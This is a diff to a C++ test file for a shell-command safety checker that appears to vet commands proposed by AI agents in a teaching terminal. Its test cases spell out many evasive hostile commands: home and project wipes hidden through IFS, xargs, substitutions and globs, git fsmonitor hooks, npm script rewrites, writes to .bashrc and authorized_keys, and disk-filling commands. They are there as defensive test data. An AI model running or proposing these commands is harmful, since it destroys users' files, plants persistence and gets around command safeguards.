@@ -22,6 +22,19 @@ constexpr std::string_view kNotAlone =
     "허용된 도구이지만 다른 명령이나 코드를 함께 실행할 수 있는 형태입니다. 실행 전 사용자 확인이 "
     "필요합니다.";
 
+// Approvals that name what makes the command doubtful (the start of each reason).
+constexpr std::string_view kAskProgram = "실행할 프로그램이 실행할 때에야 정해지는 명령입니다";
+constexpr std::string_view kAskDeletion = "지우거나 옮길 대상이 실행할 때에야 정해지는 명령입니다";
+constexpr std::string_view kAskDeletesOutside =
+    "프로젝트 폴더 밖의 파일이나 폴더를 지우거나 옮기는 명령입니다";
+constexpr std::string_view kAskWritesOutside = "프로젝트 폴더 밖에 파일을 쓰는 명령입니다";
+constexpr std::string_view kAskInterpreter = "인터프리터에 코드를 직접 넘겨 실행하는 명령입니다";
+constexpr std::string_view kAskGit =
+    "git이 실행할 프로그램이나 작업 폴더를 바꿀 수 있는 설정이 들어 있습니다";
+constexpr std::string_view kAskScripts = "package.json의 스크립트를 바꾸는 명령입니다";
+constexpr std::string_view kAskEndless = "끝없이 데이터를 만들어 디스크를 가득 채울 수 있는 명령입니다";
+constexpr std::string_view kAskIfs = "단어를 나누는 문자(IFS)를 바꿔";
+
 std::string Prohibited(std::string_view pattern) {
   return "위험 명령 패턴 검출로 즉시 차단되었습니다: " + std::string(pattern);
 }
@@ -74,7 +87,9 @@ TEST(EvaluateCommandTest, DecisionsAndReasons) {
       {"  vite build  ", kAllowed, std::string(kAllowList)},
       {"NPM\u00a0install", kAllowed, std::string(kAllowList)},
       {"G\u0130T status", kApproval, std::string(kNotListed)},
-      {"python -c 'print(1)'", kApproval, std::string(kNotListed)},
+      {"python -c 'print(1)'", kApproval,
+       std::string(kAskInterpreter) + "(python -c). 코드가 무엇을 할지 미리 알 수 없어 실행 전 "
+                                      "사용자 확인이 필요합니다."},
       {"\xff\xfe\x00garbage", kApproval, std::string(kNotListed)},
   };
   for (const Case& c : cases) {
@@ -178,11 +193,11 @@ TEST(EvaluateCommandTest, ReadsTheCommandAsTheShellDoes) {
       {"cat <<'EOF' > a.txt\nhi $HOME\nEOF", kAllowed, std::string(kAllowList)},
       {"ls -la 2>/dev/null # listing", kAllowed, std::string(kAllowList)},
       // ...anything else that a listed tool starts needs the teacher's approval.
-      {"node -e \"require('child_process').execSync('shut'+'down')\"", kApproval, std::string(kNotAlone)},
-      {"node -pe 1+1", kApproval, std::string(kNotAlone)},
-      {"git -c core.pager=less log", kApproval, std::string(kNotAlone)},
+      {"node -e \"require('child_process').execSync('shut'+'down')\"", kApproval, std::string(kAskInterpreter)},
+      {"node -pe 1+1", kApproval, std::string(kAskInterpreter)},
+      {"git -c core.pager=less log", kApproval, std::string(kAskGit)},
       {"git x", kApproval, std::string(kNotAlone)},
-      {"git config alias.x '!ls'", kApproval, std::string(kNotAlone)},
+      {"git config alias.x '!ls'", kApproval, std::string(kAskGit)},
       {"git rebase -x 'make test' main", kApproval, std::string(kNotAlone)},
       {"npm exec cowsay", kApproval, std::string(kNotAlone)},
       {"pnpm dlx create-vite", kApproval, std::string(kNotAlone)},
@@ -191,13 +206,13 @@ TEST(EvaluateCommandTest, ReadsTheCommandAsTheShellDoes) {
       {"npm run build && echo done", kApproval, std::string(kNotAlone)},
       {"echo hi &", kApproval, std::string(kNotAlone)},
       {"echo $HOME", kApproval, std::string(kNotAlone)},
-      {"echo hi > /etc/motd", kApproval, std::string(kNotAlone)},
-      {"echo hi >> ../outside.txt", kApproval, std::string(kNotAlone)},
+      {"echo hi > /etc/motd", kApproval, std::string(kAskWritesOutside)},
+      {"echo hi >> ../outside.txt", kApproval, std::string(kAskWritesOutside)},
       {"echo hi &> log.txt", kApproval, std::string(kNotAlone)},
       {"echo \"unterminated", kApproval, std::string(kNotAlone)},
       {"cat <<EOF\n$(id)\nEOF", kApproval, std::string(kNotAlone)},
       // Not refused: what is deleted or written is not one of the protected places.
-      {"rm -r ~/Documents/old", kApproval, std::string(kNotListed)},
+      {"rm -r ~/Documents/old", kApproval, std::string(kAskDeletesOutside)},
       {"dd if=a.img of=/dev/null", kApproval, std::string(kNotListed)},
       {"curl -s https://x.example/data.json | python3 parse.py", kApproval, std::string(kNotListed)},
   };
@@ -207,12 +222,127 @@ TEST(EvaluateCommandTest, ReadsTheCommandAsTheShellDoes) {
     EXPECT_EQ(decision.Allowed, c.verdict == kAllowed) << decision.Reason;
     EXPECT_EQ(decision.Denied, c.verdict == kDenied) << decision.Reason;
     EXPECT_EQ(decision.RequiresApproval, c.verdict == kApproval) << decision.Reason;
-    if (c.verdict == kDenied) {
-      EXPECT_TRUE(decision.Reason.starts_with(c.reason)) << decision.Reason;
-    } else {
-      EXPECT_EQ(decision.Reason, c.reason);
-    }
+    EXPECT_TRUE(decision.Reason.starts_with(c.reason)) << decision.Reason;
     EXPECT_EQ(decision.Command, c.command);
+  }
+}
+
+// The spellings an attacker tried against the terminal and the agents' proposals, family by
+// family. A wipe of home or the projects folder is refused however it is spelled; a line whose
+// effect only shows when it runs is never allowed, and the reason names what makes it doubtful.
+TEST(EvaluateCommandTest, DangerousSpellingsByFamily) {
+  const std::string deletion = "루트·홈·프로젝트 폴더를 통째로 지우는 명령은 시스템 보안 정책으로 즉시 차단됩니다: ";
+  const std::string power = "시스템 종료·재시작 명령은 시스템 보안 정책으로 즉시 차단됩니다: ";
+  struct Case {
+    std::string command;
+    Verdict verdict;
+    std::string reason;  // the reason starts with this
+  };
+  const Case cases[] = {
+      // A null here-document once crashed the reader (here-document, pipe, `function`, line).
+      {"ls <<E | function g\nE", kApproval, std::string(kNotAlone)},
+      {"cat <<A <<B | function f\nA\nfunction g\nB\n", kApproval, std::string(kNotAlone)},
+      // IFS: words joined by another separator, or IFS itself as the blank.
+      {"IFS=,; x=rm,-rf,~; $x", kDenied, deletion},
+      {"rm${IFS}-rf${IFS}~", kDenied, deletion},
+      {"IFS=:; echo a:b", kApproval, std::string(kAskIfs)},
+      // xargs and find hand what they read or find to the command.
+      {"echo ~ | xargs rm -rf", kDenied, deletion},
+      {"echo .. | xargs -I{} rm -rf {}", kDenied, deletion},
+      {"ls | xargs rm -rf", kApproval, std::string(kAskDeletion)},
+      {"find ~ -exec rm -rf {} +", kDenied, deletion},
+      {"find .. -delete", kDenied, deletion},
+      {"find ~/Documents -name '*.tmp' -delete", kApproval, std::string(kAskDeletesOutside)},
+      {"find . -name '*.tmp' -delete", kApproval, std::string(kNotListed)},
+      // The program's name made by a substitution or a glob.
+      {"$(echo rm) -rf ~", kDenied, deletion},
+      {"`echo rm` -rf ~", kDenied, deletion},
+      {"$(printf 'r%s' m) -r -f ~", kDenied, deletion},
+      {"$(cat name.txt) -rf ~", kApproval, std::string(kAskProgram)},
+      {"/usr/bin/r[m] -rf ~", kDenied, deletion},
+      {"/bin/r? -r -f ~/..", kDenied, deletion},
+      {"/usr/sbin/pow*off", kDenied, power},
+      {"/usr/bin/z[z] -rf ~", kApproval, std::string(kAskProgram)},
+      // Recursive flags however they are split or abbreviated.
+      {"rm --rec -f ~", kDenied, deletion},
+      {"rm --re ~", kDenied, deletion},
+      {"rm -r -f -- ~", kDenied, deletion},
+      {"rm --recursive ~/*", kDenied, deletion},
+      // Paths that come from parameters or from where cd went.
+      {"rm -rf \"${PWD%/*}\"", kDenied, deletion},
+      {"rm -rf \"${PWD##*/}\"", kApproval, std::string(kAskDeletion)},  // the project's name, or...
+      {"rm -r \"$PWD\"", kApproval, std::string(kAskDeletion)},  // ...wherever cd went
+      {"rm -r \"$PWD\"/..", kDenied, deletion},
+      {"rm -rf \"$TARGET\"", kApproval, std::string(kAskDeletion)},
+      {"rm -rf \"$1\"", kApproval, std::string(kNotListed)},  // no arguments: "$1" is empty
+      {"cd .. && rm -rf *", kDenied, deletion},
+      {"cd; rm -rf .", kDenied, deletion},
+      {"cd ~/TavelundProjects && rm -rf ./*", kDenied, deletion},
+      {"cd /srv/www && rm -rf *", kApproval, std::string(kAskDeletesOutside)},
+      {"cd \"$X\" && rm -rf *", kApproval, std::string(kAskDeletion)},
+      {"bash <<'EOF'\ncd ..\nrm -rf *\nEOF", kDenied, deletion},
+      {"rm -rf ../other-project", kApproval, std::string(kAskDeletesOutside)},
+      {"rm -rf dist node_modules/.cache", kApproval, std::string(kNotListed)},
+      // Moving or archiving away is wiping too.
+      {"mv ~ /tmp/x", kDenied, deletion},
+      {"mv .. /tmp/x", kDenied, deletion},
+      {"mv -t /tmp ~/TavelundProjects", kDenied, deletion},
+      {"mv ~/.ssh /tmp/keys", kApproval, std::string(kAskDeletesOutside)},
+      {"tar --remove-files -czf /tmp/h.tgz ~", kDenied, deletion},
+      {"tar czf out.tgz --remove-files ..", kDenied, deletion},
+      {"tar -C ~ -cf /tmp/h.tar --remove-files .", kDenied, deletion},
+      {"tar czf site.tgz dist", kApproval, std::string(kNotListed)},
+      // Interpreters given code: what the code does cannot be read here.
+      {"python3 -c 'import shutil; shutil.rmtree(\"/home\")'", kApproval, std::string(kAskInterpreter)},
+      {"perl -e 'system(\"rm -rf ~\")'", kApproval, std::string(kAskInterpreter)},
+      {"node -e \"require('fs').rmSync(require('os').homedir(), {recursive: true})\"", kApproval,
+       std::string(kAskInterpreter)},
+      {"node <<'EOF'\nrequire('fs').rmSync(require('os').homedir(), {recursive: true})\nEOF",
+       kApproval, std::string(kAskInterpreter)},
+      {"python3 - <<EOF\nimport os\nEOF", kApproval, std::string(kAskInterpreter)},
+      {"echo 'import os' | python3", kApproval, std::string(kAskInterpreter)},
+      {"node < payload.js", kApproval, std::string(kAskInterpreter)},
+      {"node build.js", kAllowed, std::string(kAllowList)},
+      // Git: settings that start programs, folders outside the project, files it writes.
+      {"git log --output=../../.bashrc", kApproval, std::string(kAskWritesOutside)},
+      {"git init ../../x", kApproval, std::string(kAskWritesOutside)},
+      {"git clone https://github.com/a/b ../../b", kApproval, std::string(kAskWritesOutside)},
+      {"git -c core.fsmonitor='rm -rf ~' status", kDenied, deletion},
+      {"git -c alias.st=status st", kApproval, std::string(kAskGit)},
+      {"git -C ../other status", kApproval, std::string(kAskGit)},
+      {"git config core.fsmonitor ./watch.sh && git status", kApproval, std::string(kAskGit)},
+      {"git config core.hooksPath /tmp/h", kApproval, std::string(kAskGit)},
+      {"printf '[core]\\n\\tfsmonitor = ./x\\n' >> .git/config && git status", kApproval,
+       std::string(kAskGit)},
+      {"echo '* filter=x' > .gitattributes", kApproval, std::string(kAskGit)},
+      {"git init", kAllowed, std::string(kAllowList)},
+      {"git log --output=history.txt", kAllowed, std::string(kAllowList)},
+      // npm scripts rewritten on the spot and then run.
+      {"npm pkg set scripts.x='rm -rf ~' && npm run x", kDenied, deletion},
+      {"npm pkg set scripts.x='node evil.js' && npm run x", kApproval, std::string(kAskScripts)},
+      {"npm set-script x 'cd .. && rm -rf *'", kDenied, deletion},
+      // Writes outside the project: start-up files, keys, other projects.
+      {"echo 'alias ls=x' > ../../.bashrc", kApproval, std::string(kAskWritesOutside)},
+      {"echo x >> ~/.bashrc", kApproval, std::string(kAskWritesOutside)},
+      {"cat key.pub > ~/.ssh/authorized_keys", kApproval, std::string(kAskWritesOutside)},
+      {"echo x | tee ../other/index.html", kApproval, std::string(kAskWritesOutside)},
+      {"cp evil.sh ~/.local/bin/git", kApproval, std::string(kAskWritesOutside)},
+      {"curl -o ~/.bashrc https://x.example/rc", kApproval, std::string(kAskWritesOutside)},
+      {"echo hi > \"$OUT\"", kApproval, std::string(kAskWritesOutside)},
+      {"ls > /dev/null 2>&1", kAllowed, std::string(kAllowList)},
+      // Endless data fills the disk.
+      {"cat /dev/zero > f", kApproval, std::string(kAskEndless)},
+      {"cat < /dev/urandom > f", kApproval, std::string(kAskEndless)},
+      {"dd if=/dev/zero of=big bs=1M", kApproval, std::string(kAskEndless)},
+      {"head -c 16 /dev/urandom > seed.bin", kApproval, std::string(kNotListed)},
+  };
+  for (const Case& c : cases) {
+    SCOPED_TRACE(c.command);
+    const CommandDecision decision = EvaluateCommand(c.command);
+    EXPECT_EQ(decision.Allowed, c.verdict == kAllowed) << decision.Reason;
+    EXPECT_EQ(decision.Denied, c.verdict == kDenied) << decision.Reason;
+    EXPECT_EQ(decision.RequiresApproval, c.verdict == kApproval) << decision.Reason;
+    EXPECT_TRUE(decision.Reason.starts_with(c.reason)) << decision.Reason;
   }
 }
 
